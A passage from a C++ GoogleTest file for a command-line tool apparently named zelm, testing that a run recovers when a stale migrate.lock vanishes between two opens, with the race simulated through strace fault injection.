        if (std::find(DEFAULT_FILES.begin(), DEFAULT_FILES.end(), name) != DEFAULT_FILES.end())
            outputs.push_back(line);
        else
            EXPECT_NE(r.err.find("\"" + name + "\""), std::string::npos) << name << " is named";
    }
    EXPECT_EQ(outputs, before) << "the earlier three as they were";
    EXPECT_GT(names.size(), DEFAULT_FILES.size()) << "the run's own names had to stay";
    removeTree(dir);
}

} // namespace

namespace {

// A dead run's lock that its next holder removes between this run's two
// opens (the exclusive one that finds it, the plain one that no longer
// does) is a lock being let go, not a folder that takes no file: the run
// opens it anew and goes on. In a crowd of runs this happens now and then.
TEST(LockRemovedBetweenTheOpens, isOpenedAgainAndTheRunGoesOn)
{
    if (access("/usr/bin/strace", X_OK) != 0)
        GTEST_SKIP() << "strace is not installed (Debian package strace)";
    std::string dir = makeScratch();
    writeEarlierRun(dir);
    writeFile(dir + "/migrate.lock", "4242 otherhost -\n", 0600);
    Child child = zelmRun(dir, "beta");
    child.args.insert(child.args.begin(), {"-o", "/dev/null", "-P", "migrate.lock", "-e",
                                           "inject=openat:error=ENOENT:when=2", UNIX_BIN});
    child.program = "/usr/bin/strace";
    checkNoLeaksUnderPtrace(&child);
    Outcome r = runChild(child);
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err.find("Could not"), std::string::npos) << r.err;
    EXPECT_EQ(listDir(dir), DEFAULT_FILES);
    removeTree(dir);
}

} // namespace
